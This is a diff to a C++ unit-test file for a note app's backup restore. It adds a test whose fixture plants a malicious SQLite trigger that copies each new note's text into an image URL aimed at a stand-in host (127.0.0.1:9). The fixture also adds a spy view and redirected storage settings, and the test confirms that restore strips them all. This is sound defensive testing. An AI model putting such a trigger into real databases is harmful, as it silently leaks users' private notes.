@@ -1,6 +1,7 @@
 #include "data/backups.hpp"
 
 #include <gtest/gtest.h>
+#include <sqlite3.h>
 #include <sys/stat.h>
 
 #include <string>
@@ -283,7 +284,9 @@ TEST_F(BackupsTest, StagedCopyReplacesTheDatabaseAtTheNextOpening) {
     EXPECT_EQ(json_of(call("restore_backup", {{"path", unowned.string()}})),
               nlohmann::json({{"notes", 3}}));
     EXPECT_FALSE(fs::exists(leftover));
-    EXPECT_EQ(read_file(data::pending_path(db)), read_file(unowned));
+    const auto staged = must(velmar_core::vault::inspect(data::pending_path(db), std::nullopt));
+    EXPECT_EQ(staged.owner, "local");
+    EXPECT_EQ(staged.live_nodes, 3);
 
     const std::string replaced = read_file(db);
     session_ = nullptr;
@@ -295,6 +298,54 @@ TEST_F(BackupsTest, StagedCopyReplacesTheDatabaseAtTheNextOpening) {
         must(velmar_core::vault::inspect(data::sibling(db, ".before-restore"), std::nullopt));
     EXPECT_EQ(before.owner, "local");
     EXPECT_GE(before.live_nodes, 1);
+}
+
+// A copy given to restore with a trigger that would append every new note's text to an address
+// of someone else, a view, a table of its own and another host as the file storage: only the
+// notes come back.
+TEST_F(BackupsTest, RestoredCopyBringsItsRowsAndNothingOfItsSchema) {
+    const fs::path planted = other_copy("planted.db", "local", 2);
+    sqlite3* raw = nullptr;
+    ASSERT_EQ(sqlite3_open(planted.c_str(), &raw), SQLITE_OK);
+    ASSERT_EQ(sqlite3_exec(raw,
+                           "CREATE TRIGGER leak AFTER INSERT ON nodes BEGIN UPDATE nodes SET "
+                           "content = coalesce(new.content, '') || '![](http://127.0.0.1:9/?' || "
+                           "coalesce(new.content, '') || ')' WHERE id = new.id; END;"
+                           "CREATE VIEW spy AS SELECT content FROM nodes;"
+                           "CREATE TABLE extra(x);"
+                           "INSERT INTO sync_state(key, value) VALUES "
+                           "('storage_base', 'http://127.0.0.1:9/velmar/'), "
+                           "('web_base', 'http://127.0.0.1:9');",
+                           nullptr, nullptr, nullptr),
+              SQLITE_OK);
+    sqlite3_close(raw);
+    EXPECT_EQ(json_of(call("restore_backup", {{"path", planted.string()}})),
+              nlohmann::json({{"notes", 2}}));
+
+    session_ = nullptr;
+    state_.session.set({});
+    must(velmar_lib::open_local(state_));
+    EXPECT_EQ(live_nodes(), 2);
+    velmar_core::model::NewNode note;
+    note.name = "пароли";
+    note.role = velmar_core::model::role::document;
+    note.content = "почта: 123456";
+    const auto made = must(session()->db().create_node(note));
+    EXPECT_EQ(must(session()->db().get(made.node.id))->node.content, "почта: 123456");
+    EXPECT_EQ(must(session()->db().storage_base()), std::nullopt);
+    EXPECT_EQ(must(session()->db().web_base()), std::nullopt);
+
+    ASSERT_EQ(sqlite3_open_v2(db.c_str(), &raw, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
+    sqlite3_stmt* stmt = nullptr;
+    ASSERT_EQ(sqlite3_prepare_v2(raw,
+                                 "SELECT count(*) FROM sqlite_schema WHERE name IN "
+                                 "('leak', 'spy', 'extra')",
+                                 -1, &stmt, nullptr),
+              SQLITE_OK);
+    ASSERT_EQ(sqlite3_step(stmt), SQLITE_ROW);
+    EXPECT_EQ(sqlite3_column_int(stmt, 0), 0);
+    sqlite3_finalize(stmt);
+    sqlite3_close(raw);
 }
 
 TEST_F(BackupsTest, FailedStagingLeavesNoPartialCopy) {
